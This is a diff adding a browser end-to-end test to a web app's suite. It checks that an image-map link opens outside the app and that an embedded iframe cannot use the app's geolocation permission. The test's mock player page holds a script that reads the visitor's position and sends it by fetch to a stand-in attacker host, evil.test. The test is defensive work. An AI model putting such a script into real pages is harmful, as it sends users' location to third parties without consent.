@@ -109,6 +109,47 @@ test('links in server texts open outside and leave the app where it was', async 
   await expect(page).toHaveURL(new RegExp(`${FULL_ARTICLE}$`));
 });
 
+test('an image-map link opens outside and a frame borrows no permission of the app', async ({
+  page,
+  context,
+  apiBase,
+  baseURL,
+  signIn,
+}) => {
+  await recordOpenedAddresses(page);
+  const sent = await watchEvilHost(page);
+  // A player page that tries to read where the reader is.
+  await page.route('https://player.test/**', (route) =>
+    route.fulfill({
+      contentType: 'text/html',
+      body:
+        '<script>navigator.geolocation.getCurrentPosition(' +
+        "(p) => fetch('https://evil.test/position?' + p.coords.latitude)," +
+        "(e) => fetch('https://evil.test/refused?' + e.code));</script>",
+    }),
+  );
+  await context.grantPermissions(['geolocation'], { origin: baseURL! });
+  await context.setGeolocation({ latitude: 52.52, longitude: 13.4 });
+  await patchAnswer(page, apiBase, '/article', ([article]) => {
+    article['article_content'] =
+      `<p>Karte</p><img src="${BUILT_IN_API}/files/avatars/avatar-1.svg" usemap="#karte" width="120" height="60" alt="Karte">` +
+      '<map name="karte"><area shape="rect" coords="0,0,120,60" href="https://web.test/karte" alt="Zur Karte"></map>' +
+      '<iframe src="https://player.test/embed" allow="geolocation *; camera *" width="200" height="100"></iframe>' +
+      String(article['article_content'] ?? '');
+  });
+  await signIn({ email: 'solo@demo.test' });
+
+  await page.goto(FULL_ARTICLE);
+  const map = page.getByTestId('article-detail').locator('img[usemap]');
+  await map.click();
+  await expect.poll(() => openedAddresses(page)).toEqual(['https://web.test/karte']);
+  await expect(page).toHaveURL(new RegExp(`${FULL_ARTICLE}$`));
+
+  await page.locator('iframe[src="https://player.test/embed"]').scrollIntoViewIfNeeded();
+  await expect.poll(() => sent).toHaveLength(1);
+  expect(sent[0]).toMatch(/refused/);
+});
+
 test('the page policy lets the app run and blocks scripts it did not ship', async ({
   page,
   signIn,
